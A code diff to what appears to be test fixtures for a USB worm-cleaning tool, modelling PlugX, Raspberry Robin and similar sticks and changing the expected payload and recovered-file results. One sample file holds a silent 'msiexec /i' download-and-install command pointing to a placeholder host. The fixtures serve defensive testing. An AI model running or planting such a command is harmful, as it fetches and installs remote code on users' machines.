@@ -25,9 +25,11 @@ struct WormStick {
     };
     std::vector<Made> made;
     std::vector<std::wstring> triggers;   // taken by the catalogue's own rules
-    // Taken beyond them, each with the shortcut that led to it (empty: a rule of its own).
+    // Taken beyond them, each with the shortcut that led to it (empty: a rule of its own);
+    // a folder taken whole comes before the program that led to it.
     std::vector<std::pair<std::wstring, std::wstring>> payload;
-    std::vector<std::wstring> userFiles;  // left, visible
+    // Left, visible, where they are after the cleaning (a blank folder renamed).
+    std::vector<std::wstring> userFiles;
 };
 
 inline std::vector<WormStick> WormSticks() {
@@ -61,8 +63,8 @@ inline std::vector<WormStick> WormSticks() {
                     .iconLocation = L"%SystemRoot%\\System32\\shell32.dll",
                     .environmentTarget = L"%comspec%"})},
          {L"\\USB (8GB).lnk"},
-         {{b + b, L"\\USB (8GB).lnk"}},
-         {b + L"\\informe.docx", b + L"\\Fotos\\playa.jpg"}},
+         {{b + b, L"\\USB (8GB).lnk"}, {b + b + L"\\RECYCLER.BIN\\files\\x32dbg.exe", L"\\USB (8GB).lnk"}},
+         {L"\\Archivos recuperados\\informe.docx", L"\\Archivos recuperados\\Fotos\\playa.jpg"}},
         {"PlugX, the antivirus's loader in a recycler",
          {folder(L"\\RECYCLER.BIN"), file(L"\\RECYCLER.BIN\\desktop.ini", recycleIni),
           folder(L"\\RECYCLER.BIN\\1"), file(L"\\RECYCLER.BIN\\1\\AvastSvc.exe", program),
@@ -71,7 +73,7 @@ inline std::vector<WormStick> WormSticks() {
           shortcut(L"\\KINGSTON.lnk", {.idListPath = L"E:\\RECYCLER.BIN\\1\\AvastSvc.exe",
                                        .workingDir = L"E:\\RECYCLER.BIN\\1"})},
          {L"\\KINGSTON.lnk"},
-         {{L"\\RECYCLER.BIN", L"\\KINGSTON.lnk"}},
+         {{L"\\RECYCLER.BIN", L"\\KINGSTON.lnk"}, {L"\\RECYCLER.BIN\\1\\AvastSvc.exe", L"\\KINGSTON.lnk"}},
          {L"\\notas.txt"}},
         {"Raspberry Robin, a command file fed to cmd",
          {file(L"\\Kyx.uSB", "@echo off\r\nmsiexec /q /i http://example.invalid/x\r\n", kHidden),
@@ -97,7 +99,7 @@ inline std::vector<WormStick> WormSticks() {
           shortcut(L"\\MEMORIA.lnk", {.localBasePath = L"C:\\Windows\\System32\\wscript.exe",
                                       .arguments = L"sysvolume\\run.vbs //B"})},
          {L"\\MEMORIA.lnk"},
-         {{L"\\sysvolume", L"\\MEMORIA.lnk"}},
+         {{L"\\sysvolume", L"\\MEMORIA.lnk"}, {L"\\sysvolume\\run.vbs", L"\\MEMORIA.lnk"}},
          {L"\\clase.pptx"}},
         {"USB Driver.exe, programs posing as the user's files",
          {folder(L"\\\u200B", kHiddenSystem), file(L"\\\u200B\\contrato.docx", "docx"),
@@ -108,7 +110,7 @@ inline std::vector<WormStick> WormSticks() {
          {},
          {{L"\\USB Driver.exe", L""}, {L"\\version.dll", L""}, {L"\\Fotos.exe", L""}, {L"\\contrato.docx.exe", L""},
           {L"\\System Volume Information\\muestra.bin", L""}},
-         {L"\\\u200B\\contrato.docx", L"\\Fotos\\gato.png"}},
+         {L"\\Archivos recuperados\\contrato.docx", L"\\Fotos\\gato.png"}},
     };
 }
 
